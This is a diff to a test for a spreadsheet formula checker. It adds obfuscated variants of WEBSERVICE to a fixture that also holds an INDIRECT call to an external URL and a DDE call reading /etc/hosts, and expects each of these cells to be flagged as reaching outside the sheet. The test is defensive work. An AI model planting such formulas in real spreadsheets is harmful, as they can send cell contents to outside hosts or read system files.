@@ -166,12 +166,14 @@ test("a model hears of what it can't have meant", () => {
       [12, "=SUMME(A2:A3)"],
       ["88%", "=B2"],
       [null, '=WEBSERVICE("https://example.com/?"&A2)'],
+      [null, '=WEB_xlfn.SERVICE("https://example.com/")'],
+      [null, '=_xlfn.WEBSERVICE("https://example.com/")'],
       [null, `=INDIRECT("'https://example.com/?"&A2&"'#$a.A1")`],
       [null, '=DDE("soffice","/etc/hosts","A1")'],
     ],
   });
   expect(leftOut).toEqual([
-    ...["B4", "B5", "B6"].map(
+    ...["B4", "B5", "B6", "B7", "B8"].map(
       (cell) => `${cell} is a text: its formula reaches outside the sheet.`,
     ),
     "B2 and 1 more: no result here, as SUMME is not known here (functions have their English names).",
